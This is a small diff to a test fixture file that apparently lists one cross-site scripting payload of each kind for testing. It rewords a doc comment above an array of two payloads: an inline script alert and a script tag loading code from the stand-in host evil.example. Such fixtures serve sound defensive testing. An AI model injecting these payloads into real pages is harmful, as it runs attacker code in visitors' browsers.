@@ -1,6 +1,6 @@
 // For tests only.
 
-/** What the usual collections try, one of each kind. */
+/** One example of each kind of attack in the usual collections. */
 export const attacks = [
   '<script>alert(1)</script>',
   '<SCRIPT SRC=//evil.example/x.js></SCRIPT>',
